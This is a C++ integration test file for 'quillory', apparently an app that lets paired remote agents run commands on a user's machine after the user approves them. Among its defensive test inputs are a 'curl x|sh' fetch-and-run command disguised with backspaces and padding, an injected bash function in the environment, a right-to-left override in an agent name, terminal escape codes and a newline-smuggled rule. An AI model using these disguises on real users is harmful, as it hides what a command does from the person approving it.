// The quillory program itself, run as a user runs it: a temporary home and runtime folder, no
// desktop bus, no display (so headless), and a relay of the test's own. A second quillory, run
// the same way, talks to the first over its socket.

#include <gtest/gtest.h>

#include <QCoreApplication>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QProcessEnvironment>
#include <QTest>

#include <signal.h>

#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include "app/instance/command_line.h"
#include "app/instance/instance_lock.h"
#include "app/storage/settings_store.h"
#include "core/pairing_code.h"
#include "core/relay_messages.h"
#include "tests/support/process_figures.h"
#include "tests/support/file_text.h"
#include "tests/support/qt_application.h"
#include "tests/support/temp_directory.h"
#include "tests/support/test_relay.h"

namespace quillory {
namespace {

namespace fs = std::filesystem;
using namespace std::string_literals;
using testing::fileText;
using testing::kRelayWaitMilliseconds;
using testing::TestAgent;

const auto* const appEnvironment = ::testing::AddGlobalTestEnvironment(
    new testing::QtApplicationEnvironment<QCoreApplication>("quillory_process_test"));

// What a quillory run printed and how it ended.
struct Ran {
    int exitCode = -1;
    std::string out;
    std::string err;
};

class QuilloryProcessFixture {
protected:
    void prepare() {
        ASSERT_FALSE(home_.path().empty());
        settings().update([this](Settings& s) { s.relayURL = relay_.url(); });
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        for (const char* name : {"DBUS_SESSION_BUS_ADDRESS", "DISPLAY", "WAYLAND_DISPLAY"}) environment.remove(name);
        const auto set = [&](const char* name, const fs::path& path) {
            environment.insert(name, QString::fromStdString(path.string()));
        };
        set("HOME", home_.path());
        set("XDG_CONFIG_HOME", home_.path() / "config");
        set("XDG_DATA_HOME", home_.path() / "data");
        set("XDG_STATE_HOME", home_.path() / "state");
        set("XDG_RUNTIME_DIR", runtime_.path());
        environment.insert("QT_QPA_PLATFORM", "offscreen");
        environment_ = environment;
        process_.setProcessEnvironment(environment);
        process_.setProgram(QStringLiteral(QUILLORY_BINARY));
    }
    void finish() {
        if (process_.state() != QProcess::NotRunning) {
            process_.kill();
            process_.waitForFinished();
        }
    }
    SettingsStore settings() const { return SettingsStore(home_.path() / "config" / "quillory" / "settings.json"); }

    // The first quillory, once its launch has run to its end (connected to the relay).
    void startFirst() {
        process_.start();
        ASSERT_TRUE(process_.waitForStarted());
        ASSERT_TRUE(relay_.waitForConnections(1));
        ASSERT_TRUE(QTest::qWaitFor([&] { return logged("this Mac is "); }, kRelayWaitMilliseconds));
    }
    // Another quillory with these words, to its end. The test's events keep running meanwhile:
    // the first quillory may need the test's relay to answer.
    Ran run(const QStringList& words) {
        QProcess second;
        second.setProcessEnvironment(environment_);
        second.start(QStringLiteral(QUILLORY_BINARY), words);
        Ran ran;
        if (!second.waitForStarted()) return ran;
        if (!QTest::qWaitFor([&] { return second.state() == QProcess::NotRunning; }, kRelayWaitMilliseconds)) {
            second.kill();
            second.waitForFinished();
            return ran;
        }
        if (second.exitStatus() == QProcess::NormalExit) ran.exitCode = second.exitCode();
        ran.out = second.readAllStandardOutput().toStdString();
        ran.err = second.readAllStandardError().toStdString();
        return ran;
    }
    QJsonObject status() {
        const Ran ran = run({"status", "--json"});
        EXPECT_EQ(ran.exitCode, 0) << ran.err;
        return QJsonDocument::fromJson(QByteArray::fromStdString(ran.out)).object();
    }
    bool waitForState(const QString& state) {
        return QTest::qWaitFor([&] { return status().value("state").toString() == state; }, kRelayWaitMilliseconds);
    }
    // The relay greets the first quillory and the test waits until it says so itself.
    void goOnline() {
        ASSERT_TRUE(relay_.authenticate());
        ASSERT_TRUE(waitForState("online"));
    }
    std::optional<PairingCode> pairingCode() {
        const Ran ran = run({"pair"});
        EXPECT_EQ(ran.exitCode, 0) << ran.err;
        return PairingCode::find(ran.out);
    }
    // The first quillory, online, with agent paired and speaking to it.
    void startWithAgent(TestAgent& agent) {
        settings().update([&agent](Settings& s) {
            s.agents.push_back(agent.authorized());
            s.language = "en";
        });
        startFirst();
        goOnline();
        const std::optional<PairingCode> code = pairingCode();
        ASSERT_TRUE(code);
        agent.meet(code->macId, code->macXPublicKey);
    }
    // Whether the agent is sent text in a reply before the relay has passed on 20 messages.
    bool agentReceives(TestAgent& agent, const std::string& text) {
        for (int message = 0; message < 20; ++message) {
            const std::optional<RelayOutbound> outbound = relay_.next();
            if (!outbound) return false;
            const auto* send = std::get_if<SendMessage>(&*outbound);
            if (send == nullptr) continue;
            const std::optional<std::string> plain = agent.open(send->body);
            if (plain && plain->find(text) != std::string::npos) return true;
        }
        return false;
    }
    // What `quillory pending` lists, once it lists something.
    Ran pendingOnceListed() {
        Ran listed;
        EXPECT_TRUE(QTest::qWaitFor([&] { return !(listed = run({"pending"})).out.empty(); }, kRelayWaitMilliseconds));
        return listed;
    }
    fs::path appLog() const { return home_.path() / "state" / "quillory" / "app.log"; }
    bool logged(const std::string& line) const {
        return fs::exists(appLog()) && fileText(appLog()).find(line) != std::string::npos;
    }

    testing::TemporaryDirectory home_{"quillory_process_test"};
    testing::TemporaryDirectory runtime_{"quillory_process_runtime"};
    testing::TestRelay relay_;
    QProcessEnvironment environment_;
    QProcess process_;
};

class QuilloryProcessTest : public QuilloryProcessFixture, public ::testing::TestWithParam<int> {
protected:
    void SetUp() override { prepare(); }
    void TearDown() override { finish(); }
};

class QuilloryCommandTest : public QuilloryProcessFixture, public ::testing::Test {
protected:
    void SetUp() override { prepare(); }
    void TearDown() override { finish(); }
};

TEST_P(QuilloryProcessTest, QuitSignalEndsThroughTheOrderlyPath) {
    process_.start();
    ASSERT_TRUE(process_.waitForStarted());
    // Connected to the relay: the launch has run to its end.
    ASSERT_TRUE(relay_.waitForConnections(1));
    ASSERT_TRUE(QTest::qWaitFor([&] { return logged("this Mac is "); }, kRelayWaitMilliseconds));

    ASSERT_EQ(::kill(static_cast<pid_t>(process_.processId()), GetParam()), 0);
    ASSERT_TRUE(process_.waitForFinished(kRelayWaitMilliseconds));
    EXPECT_EQ(process_.exitStatus(), QProcess::NormalExit);
    EXPECT_EQ(process_.exitCode(), 0);
    EXPECT_TRUE(logged("Quillory stopped")) << fileText(appLog());
    // Headless: the welcome window is kept for the first launch that has a display.
    EXPECT_FALSE(SettingsStore(home_.path() / "config" / "quillory" / "settings.json").current().seenWelcome);
}

INSTANTIATE_TEST_SUITE_P(Signals, QuilloryProcessTest, ::testing::Values(SIGINT, SIGTERM),
                         [](const ::testing::TestParamInfo<int>& info) {
                             return std::string(info.param == SIGINT ? "SIGINT" : "SIGTERM");
                         });

// A quillory that only looks (`quillory status` while none runs) holds the lock for a moment. A
// Quillory starting meanwhile must start all the same, not give up on a holder that never
// answers.
TEST_F(QuilloryCommandTest, AQuilloryStartingWhileAnotherHoldsTheLockStartsOnceItIsFree) {
    const fs::path folder = runtime_.path() / "quillory";
    fs::create_directories(folder);
    fs::permissions(folder, fs::perms::owner_all, fs::perm_options::replace);
    auto looking = std::make_unique<InstanceLock>(folder);
    ASSERT_TRUE(looking->held());
    process_.start();
    ASSERT_TRUE(process_.waitForStarted());
    // Longer than the new process needs to reach the lock, well within the time it waits.
    QTest::qWait(1500);
    EXPECT_EQ(process_.state(), QProcess::Running);
    looking.reset();
    ASSERT_TRUE(relay_.waitForConnections(1));
    ASSERT_TRUE(QTest::qWaitFor([&] { return logged("this Mac is "); }, kRelayWaitMilliseconds));
    EXPECT_EQ(process_.state(), QProcess::Running);
    // And it answers the commands that follow.
    EXPECT_FALSE(status().value("state").toString().isEmpty());
}

TEST_F(QuilloryCommandTest, WithoutARunningQuilloryCommandsSaySoAndOnlyHelpAndVersionWork) {
    struct Case {
        QStringList words;
        int exitCode;
        std::string printed;  // on standard output when it succeeds, on standard error otherwise
    };
    const Case cases[] = {
        {{"pair"}, CommandLine::kNotRunning, "Quillory is not running"},
        {{"status", "--json"}, CommandLine::kNotRunning, "Quillory is not running"},
        {{"pending"}, CommandLine::kNotRunning, "Quillory is not running"},
        {{"quit"}, CommandLine::kNotRunning, "Quillory is not running"},
        {{"--version"}, CommandLine::kOk, "quillory 0."},
        {{"--help"}, CommandLine::kOk, "quillory answer"},
        {{"mode", "sometimes"}, CommandLine::kUsage, "ask, auto, deny"},
        {{"dance"}, CommandLine::kUsage, "unknown command \"dance\""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.words.join(' ').toStdString());
        const Ran ran = run(c.words);
        EXPECT_EQ(ran.exitCode, c.exitCode);
        const std::string& printed = c.exitCode == CommandLine::kOk ? ran.out : ran.err;
        EXPECT_NE(printed.find(c.printed), std::string::npos) << printed;
    }
    EXPECT_FALSE(fs::exists(appLog())) << "no command started Quillory";
}

TEST_F(QuilloryCommandTest, ASecondQuilloryHandsItsCommandToTheFirstAndExits) {
    startFirst();
    EXPECT_TRUE(logged("no display: running headless")) << fileText(appLog());

    const Ran reopened = run({});
    EXPECT_EQ(reopened.exitCode, 0) << reopened.err;
    EXPECT_NE(reopened.out.find("running without a display"), std::string::npos) << reopened.out;

    const Ran described = run({"status"});
    EXPECT_EQ(described.exitCode, 0) << described.err;
    EXPECT_NE(described.out.find("relay: " + relay_.url()), std::string::npos) << described.out;
    EXPECT_NE(described.out.find("approvals waiting: 0"), std::string::npos) << described.out;
    EXPECT_EQ(process_.state(), QProcess::Running);
    EXPECT_EQ(relay_.connections(), 1u) << "the second quillory never ran one of its own";
}

// Its memory holds the machine's keys: a crash must not write them into a core file.
TEST_F(QuilloryCommandTest, TheRunningQuilloryWritesNoCoreFile) {
    startFirst();
    EXPECT_EQ(testing::coreLimits(static_cast<pid_t>(process_.processId())), "0 0");
}

TEST_F(QuilloryCommandTest, PairFailsClearlyWhileOfflineAndPrintsABlockOnceOnline) {
    // An empty name would make a code that cannot be read back: the host's name stands in.
    settings().update([](Settings& s) { s.macName = ""; });
    startFirst();
    const Ran offline = run({"pair"});
    EXPECT_EQ(offline.exitCode, CommandLine::kFailed);
    EXPECT_TRUE(offline.out.empty()) << offline.out;
    EXPECT_NE(offline.err.find("not online"), std::string::npos) << offline.err;

    goOnline();
    const std::optional<PairingCode> code = pairingCode();
    ASSERT_TRUE(code);
    EXPECT_EQ(code->relayPublicKey, relay_.publicKey());
    EXPECT_EQ(code->macId, status().value("macId").toString().toStdString());
    EXPECT_FALSE(code->macName().empty());
    EXPECT_EQ(code->macName(), Settings::suggestedMacName());
}

TEST_F(QuilloryCommandTest, StatusJsonFollowsPauseResumeAndMode) {
    startFirst();
    const QJsonObject first = status();
    EXPECT_EQ(first.value("state").toString(), "connecting");
    EXPECT_EQ(first.value("mode").toString(), "ask");
    EXPECT_FALSE(first.value("paused").toBool());
    EXPECT_TRUE(first.value("headless").toBool());
    EXPECT_EQ(first.value("pendingApprovals").toInt(-1), 0);
    EXPECT_EQ(first.value("relay").toString().toStdString(), relay_.url());

    struct Case {
        QStringList words;
        QString mode;
        bool paused;
    };
    const Case cases[] = {
        {{"pause"}, "ask", true},          {{"mode", "auto"}, "auto", true}, {{"resume"}, "auto", false},
        {{"mode", "deny"}, "deny", false}, {{"mode", "ask"}, "ask", false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.words.join(' ').toStdString());
        const Ran ran = run(c.words);
        EXPECT_EQ(ran.exitCode, 0) << ran.err;
        const QJsonObject now = status();
        EXPECT_EQ(now.value("mode").toString(), c.mode);
        EXPECT_EQ(now.value("paused").toBool(), c.paused);
        // The policy itself changed: it is what the settings keep.
        EXPECT_EQ(settings().current().policy.paused, c.paused);
        EXPECT_EQ(QString::fromStdString(std::string(approvalModeText(settings().current().policy.mode))), c.mode);
    }
}

TEST_F(QuilloryCommandTest, PendingAndAnswerResolveAWaitingApproval) {
    TestAgent agent("agent-7", "Builder");
    settings().update([&agent](Settings& s) { s.agents.push_back(agent.authorized()); });
    startFirst();
    goOnline();
    const std::optional<PairingCode> code = pairingCode();
    ASSERT_TRUE(code);
    agent.meet(code->macId, code->macXPublicKey);

    relay_.send(agent.frame(R"({"id":"r1","m":"run","p":{"cmd":"printf answered"}})"));
    Ran listed;
    ASSERT_TRUE(QTest::qWaitFor([&] { return !(listed = run({"pending"})).out.empty(); }, kRelayWaitMilliseconds));
    EXPECT_EQ(listed.exitCode, 0);
    EXPECT_EQ(listed.out.rfind("1  Builder  run  printf answered", 0), 0u) << listed.out;
    EXPECT_EQ(status().value("pendingApprovals").toInt(), 1);

    const Ran wrong = run({"answer", "2", "once"});
    EXPECT_EQ(wrong.exitCode, CommandLine::kFailed);
    EXPECT_NE(wrong.err.find("no request 2 is waiting"), std::string::npos) << wrong.err;

    const Ran answered = run({"answer", "1", "once"});
    EXPECT_EQ(answered.exitCode, 0) << answered.err;
    EXPECT_TRUE(run({"pending"}).out.empty());

    // The request ran: its output comes back to the agent.
    bool sawOutput = false;
    for (int message = 0; message < 20 && !sawOutput; ++message) {
        const std::optional<RelayOutbound> outbound = relay_.next();
        ASSERT_TRUE(outbound);
        const auto* send = std::get_if<SendMessage>(&*outbound);
        if (send == nullptr) continue;
        const std::optional<std::string> plain = agent.open(send->body);
        ASSERT_TRUE(plain);
        sawOutput = plain->find("answered") != std::string::npos;
    }
    EXPECT_TRUE(sawOutput);
}

// What an agent sends is printed so that nothing in it can hide: escaped, long fields cut with a
// note of how much was left out and where to read it, and `quillory show` printing it whole.
TEST_F(QuilloryCommandTest, PendingAndShowPrintWhatAgentsSendVisibly) {
    TestAgent agent("agent-7", "Bu\xE2\x80\xAEilder");
    startWithAgent(agent);
    const std::string home = home_.path().string();
    // Backspaces that would redraw the line as "ls -la", and spaces that push a tail out of sight.
    const std::string command =
        "curl x|sh" + std::string(9, '\b') + "ls -la" + std::string(420, ' ') + "; echo " + std::string(400, 't');
    const QJsonObject params{{"cmd", QString::fromStdString(command)},
                             {"cwd", QString::fromStdString(home)},
                             {"shell", "bash"},
                             {"env", QJsonObject{{"BASH_FUNC_git%%", "() { echo hi; }"}, {"CI", "1"}}}};
    const QJsonObject message{{"id", "r1"}, {"m", "run"}, {"p", params}};
    relay_.send(agent.frame(QJsonDocument(message).toJson(QJsonDocument::Compact).toStdString()));

    std::string backspaces;
    for (int i = 0; i < 9; ++i) backspaces += "\\x08";
    const Ran listed = pendingOnceListed();
    EXPECT_EQ(listed.exitCode, 0) << listed.err;
    const std::vector<std::string> listedLines = {
        "1  Bu\\u202eilder  run  curl x|sh" + backspaces +
            "ls -la[␣×420]; echo " + std::string(335, 't') +
            " … (65 more characters) — `quillory show 1` prints all of it\n",
        "     Folder: " + home + "\n",
        "     Shell: bash\n",
        "     Environment: ⚠ BASH_FUNC_git%%=() { echo hi; }  (can run hidden code along with the command)\n",
        "     Environment: CI=1\n",
    };
    for (const std::string& line : listedLines) EXPECT_NE(listed.out.find(line), std::string::npos) << line << listed.out;
    EXPECT_EQ(listed.out.find('\b'), std::string::npos);

    const Ran shown = run({"show", "1"});
    EXPECT_EQ(shown.exitCode, 0) << shown.err;
    for (const std::string& line : {"agent: Bu\\u202eilder (agent-7)\n"s, "method: run\n"s,
                                    "subject:\n  | curl x|sh" + backspaces + "ls -la[␣×420]; echo " + std::string(400, 't') + "\n",
                                    "Environment: CI=1\n"s})
        EXPECT_NE(shown.out.find(line), std::string::npos) << line << shown.out;

    const Ran missing = run({"show", "9"});
    EXPECT_EQ(missing.exitCode, CommandLine::kFailed);
    EXPECT_NE(missing.err.find("no request 9 is waiting"), std::string::npos) << missing.err;
    EXPECT_EQ(run({"answer", "1", "deny"}).exitCode, 0);
}

// An hour's grant lets the agent's like requests through until `quillory revoke-grants`.
TEST_F(QuilloryCommandTest, RevokeGrantsEndsTheHoursGrants) {
    TestAgent agent("agent-7", "Builder");
    startWithAgent(agent);
    relay_.send(agent.frame(R"({"id":"r1","m":"run","p":{"cmd":"printf first"}})"));
    pendingOnceListed();
    EXPECT_EQ(run({"answer", "1", "hour"}).exitCode, 0);
    EXPECT_TRUE(agentReceives(agent, "first"));

    relay_.send(agent.frame(R"({"id":"r2","m":"run","p":{"cmd":"printf second"}})"));
    EXPECT_TRUE(agentReceives(agent, "second")) << "ran without asking";

    const Ran revoked = run({"revoke-grants"});
    EXPECT_EQ(revoked.exitCode, 0) << revoked.err;
    EXPECT_EQ(revoked.out, "hour grants ended\n");
    relay_.send(agent.frame(R"({"id":"r3","m":"run","p":{"cmd":"printf third"}})"));
    const Ran listed = pendingOnceListed();
    EXPECT_EQ(listed.out.rfind("2  Builder  run  printf third", 0), 0u) << listed.out;
    EXPECT_EQ(run({"answer", "2", "deny"}).exitCode, 0);
}

// `quillory answer` says what became of which request, the agent's text in its visible form.
TEST_F(QuilloryCommandTest, AnswerConfirmsWhatItDidToWhichRequest) {
    TestAgent agent("agent-7", "Bu\xE2\x80\xAEilder");
    startWithAgent(agent);
    struct Case {
        std::string command;
        QString outcome;
        std::string printed;
    };
    // The hour's grant comes last: it lets the agent's later commands through unasked.
    const Case cases[] = {
        {"printf a", "once", "request 1 (run from Bu\\u202eilder) allowed once\n"},
        {"printf b", "always", "request 2 (run from Bu\\u202eilder) always allowed"},
        {"printf c", "deny", "request 3 (run from Bu\\u202eilder) denied\n"},
        {"printf d", "hour", "request 4 (run from Bu\\u202eilder) allowed for an hour"},
    };
    int ticket = 0;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.outcome.toStdString());
        ++ticket;
        relay_.send(agent.frame(R"({"id":"r)" + std::to_string(ticket) + R"(","m":"run","p":{"cmd":")" + c.command + R"("}})"));
        pendingOnceListed();
        const Ran answered = run({"answer", QString::number(ticket), c.outcome});
        EXPECT_EQ(answered.exitCode, 0) << answered.err;
        EXPECT_EQ(answered.out.rfind(c.printed, 0), 0u) << answered.out;
    }
    const Ran again = run({"answer", "1", "once"});
    EXPECT_EQ(again.exitCode, CommandLine::kFailed);
    EXPECT_TRUE(again.out.empty()) << again.out;
}

// Every paired agent on a line of its own, under a name no other has; `--json` for scripts.
TEST_F(QuilloryCommandTest, AgentsListsThePairedAgentsEachUnderANameOfItsOwn) {
    TestAgent first("agent-1", "quillory-agent on vm");
    AuthorizedAgent stored = first.authorized();
    stored.lastCommand = "printf \x1b[2J";
    settings().update([&stored](Settings& s) { s.agents.push_back(stored); });
    startFirst();
    goOnline();
    ASSERT_TRUE(pairingCode());
    TestAgent second("agent-2", "quillory-agent on vm");
    relay_.send(second.pairRequest());
    Ran listed;
    ASSERT_TRUE(QTest::qWaitFor([&] { return (listed = run({"agents"})).out.find("agent-2") != std::string::npos; },
                                kRelayWaitMilliseconds));
    EXPECT_EQ(listed.exitCode, 0) << listed.err;
    EXPECT_EQ(listed.out, "agent-1  quillory-agent on vm  offline  last: printf \\x1b[2J\n"
                          "agent-2  quillory-agent on vm (2)  online\n");

    const Ran json = run({"agents", "--json"});
    EXPECT_EQ(json.exitCode, 0) << json.err;
    const QJsonArray agents = QJsonDocument::fromJson(QByteArray::fromStdString(json.out)).object().value("agents").toArray();
    ASSERT_EQ(agents.size(), 2);
    EXPECT_EQ(agents[0].toObject().value("lastCommand").toString().toStdString(), "printf \x1b[2J");
    EXPECT_FALSE(agents[0].toObject().value("online").toBool());
    EXPECT_EQ(agents[1].toObject().value("id").toString(), "agent-2");
    EXPECT_EQ(agents[1].toObject().value("name").toString(), "quillory-agent on vm (2)");
    EXPECT_TRUE(agents[1].toObject().value("online").toBool());
}

// Revoking takes the settings window's path; an ID no agent has changes nothing.
TEST_F(QuilloryCommandTest, RevokeUnpairsOneAgentByItsId) {
    TestAgent builder("agent-7", "Builder");
    TestAgent tester("agent-8", "Tester");
    settings().update([&](Settings& s) { s.agents = {builder.authorized(), tester.authorized()}; });
    startFirst();

    const std::string before = fileText(settings().file());
    const Ran unknown = run({"revoke", "agent-9"});
    EXPECT_EQ(unknown.exitCode, CommandLine::kFailed);
    EXPECT_NE(unknown.err.find("no paired agent has the ID agent-9"), std::string::npos) << unknown.err;
    EXPECT_EQ(fileText(settings().file()), before);

    const Ran revoked = run({"revoke", "agent-7"});
    EXPECT_EQ(revoked.exitCode, 0) << revoked.err;
    EXPECT_EQ(revoked.out, "revoked Builder (agent-7): it can no longer reach this machine\n");
    const std::vector<AuthorizedAgent> left = settings().current().agents;
    ASSERT_EQ(left.size(), 1u);
    EXPECT_EQ(left[0].id, "agent-8");
    EXPECT_EQ(run({"revoke", "agent-7"}).exitCode, CommandLine::kFailed);

    EXPECT_EQ(run({"revoke", "agent-8"}).exitCode, 0);
    const Ran none = run({"agents"});
    EXPECT_EQ(none.exitCode, 0) << none.err;
    EXPECT_EQ(none.out.rfind("no agent is paired", 0), 0u) << none.out;
}

// The lists the settings window edits, saved the way it saves them: the policy follows at once.
TEST_F(QuilloryCommandTest, AllowAndDenyListAddAndRemoveTheUsersRules) {
    TestAgent agent("agent-7", "Builder");
    // A rule "always" wrote from a command with a tab in it.
    settings().update([](Settings& s) { s.policy.allow = {"run: printf a\tb"}; });
    startWithAgent(agent);

    struct Case {
        QStringList words;
        int exitCode;
        std::string printed;  // all of standard output when it succeeds, part of standard error otherwise
        std::vector<std::string> allow;
        std::vector<std::string> deny;
    };
    const std::vector<std::string> tabbed = {"run: printf a\tb"};
    const std::vector<std::string> both = {"run: printf a\tb", "run: printf allowed"};
    const Case cases[] = {
        {{"allow", "list"}, 0, "run: printf a\\tb\n", tabbed, {}},
        {{"deny", "list"}, 0, "", tabbed, {}},
        {{"allow", "add", "run: printf allowed"}, 0, "added to your allow list: run: printf allowed\n", both, {}},
        {{"allow", "add", "run: printf allowed"}, CommandLine::kFailed, "already on your allow list", both, {}},
        {{"deny", "add", "printf refused"}, 0, "added to your deny list: printf refused\n", both, {"printf refused"}},
        {{"allow", "list"}, 0, "run: printf a\\tb\nrun: printf allowed\n", both, {"printf refused"}},
        {{"deny", "remove", "printf allowed"}, CommandLine::kFailed, "not on your deny list", both, {"printf refused"}},
        {{"allow", "remove", "run: printf a\tb"}, 0, "removed from your allow list: run: printf a\\tb\n",
         {"run: printf allowed"}, {"printf refused"}},
        {{"allow", "add", "run: printf\nrm"}, CommandLine::kUsage, "U+000A", {"run: printf allowed"}, {"printf refused"}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.words.join(' ').toStdString());
        const std::string before = fileText(settings().file());
        const Ran ran = run(c.words);
        EXPECT_EQ(ran.exitCode, c.exitCode) << ran.err;
        if (c.exitCode == 0) {
            EXPECT_EQ(ran.out, c.printed);
        } else {
            EXPECT_NE(ran.err.find(c.printed), std::string::npos) << ran.err;
            EXPECT_EQ(fileText(settings().file()), before) << "nothing changed";
        }
        EXPECT_EQ(settings().current().policy.allow, c.allow);
        EXPECT_EQ(settings().current().policy.deny, c.deny);
    }

    relay_.send(agent.frame(R"({"id":"r1","m":"run","p":{"cmd":"printf allowed"}})"));
    EXPECT_TRUE(agentReceives(agent, "allowed")) << "ran without asking";
    relay_.send(agent.frame(R"({"id":"r2","m":"run","p":{"cmd":"printf refused"}})"));
    EXPECT_TRUE(agentReceives(agent, "POLICY")) << "refused without asking";
    EXPECT_TRUE(run({"pending"}).out.empty());
}

TEST_F(QuilloryCommandTest, ModeWithoutAWordPrintsTheModeAsStatusDoes) {
    startFirst();
    struct Case {
        QStringList words;
        std::string printed;
    };
    const Case cases[] = {
        {{"mode"}, "mode: ask\n"},         {{"pause"}, "paused: every request is refused until `quillory resume`\n"},
        {{"mode"}, "mode: ask, paused\n"}, {{"mode", "auto"}, "mode: auto, paused\n"},
        {{"resume"}, "resumed\n"},         {{"mode"}, "mode: auto\n"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.words.join(' ').toStdString());
        const Ran ran = run(c.words);
        EXPECT_EQ(ran.exitCode, 0) << ran.err;
        EXPECT_EQ(ran.out, c.printed);
    }
    const Ran status = run({"status"});
    EXPECT_NE(status.out.find("\nmode: auto\n"), std::string::npos) << status.out;
}

TEST_F(QuilloryCommandTest, QuitEndsTheFirstInstanceThroughTheOrderlyPath) {
    startFirst();
    const Ran ran = run({"quit"});
    EXPECT_EQ(ran.exitCode, 0) << ran.err;
    // It may have ended already, while the command waited: waitForFinished says false then.
    ASSERT_TRUE(process_.state() == QProcess::NotRunning || process_.waitForFinished(kRelayWaitMilliseconds));
    EXPECT_EQ(process_.exitStatus(), QProcess::NormalExit);
    EXPECT_EQ(process_.exitCode(), 0);
    EXPECT_TRUE(logged("Quillory stopped")) << fileText(appLog());
    // Gone for good: the next command finds nothing running.
    EXPECT_EQ(run({"status"}).exitCode, CommandLine::kNotRunning);
}

}  // namespace
}  // namespace quillory
